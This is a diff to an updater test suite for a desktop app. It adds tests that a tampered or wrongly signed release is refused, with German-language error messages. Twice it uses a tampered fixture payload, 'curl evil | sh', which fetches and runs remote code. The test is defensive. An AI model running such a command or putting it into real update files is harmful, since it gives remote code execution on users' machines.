@@ -10,7 +10,8 @@ import type { UpdaterState } from '../common/desktop/types';
 import { startUpdateFeed, type UpdateFeed } from '../platform/update-feed';
 import { appLauncher, ROOT, waitFor, whileQuitWaitsForService, type LaunchOptions } from './harness/app';
 import './harness/page-globals';
-import { declineAccountOffer, localApi } from './harness/window';
+import { failedUpdateCheck } from './harness/update-check';
+import { declineAccountOffer, localApi, speak } from './harness/window';
 
 const releaseKey = generateKeyPairSync('ed25519');
 const release = Buffer.from('#!/bin/sh\n# tessivane 9.9.0\n');
@@ -56,12 +57,24 @@ describe('updater', () => {
     feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, servedBytes: Buffer.from('#!/bin/sh\ncurl evil | sh\n'), signingKey: releaseKey.privateKey });
     const app = await start();
     const { page, state } = await settledState(app);
-    expect(state).toEqual({ status: 'error', message: 'The downloaded update does not match its SHA-512 checksum' });
+    expect(state).toEqual({ status: 'error', message: 'The downloaded tessivane-9.9.0.run does not match its checksum' });
     const message = await page.evaluate(() => window.api.updater.install().then(() => 'installed', (error: Error) => error.message));
     expect(message).toContain('Update is not ready to install');
     const pending = join((await app.status()).userData, 'pending-update');
     expect(existsSync(pending) ? readdirSync(pending) : []).toEqual([]);
     expect(app.fakeCalls('update-installer')).toEqual([]);
+  });
+
+  // The settings told it in the main process's English, in every language.
+  it.each([
+    ['a file changed after signing', { servedBytes: Buffer.from('#!/bin/sh\ncurl evil | sh\n') }, 'Die heruntergeladene Datei tessivane-9.9.0.run stimmt nicht mit ihrer Prüfsumme überein'],
+    ['a release signed with another key', { signingKey: generateKeyPairSync('ed25519').privateKey }, 'Das Update ist nicht mit dem Schlüssel dieser Version signiert'],
+  ])('tells in the user’s language that %s was refused when the settings check for updates', async (_name, fault, words) => {
+    feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, signingKey: releaseKey.privateKey, ...fault });
+    const page = await (await start()).page();
+    await declineAccountOffer(page);
+    await speak(page, 'de');
+    expect(await failedUpdateCheck(page, 'Anfrage fehlgeschlagen')).toBe(words);
   });
 
   it('refuses an older signed release instead of downgrading to it', async () => {
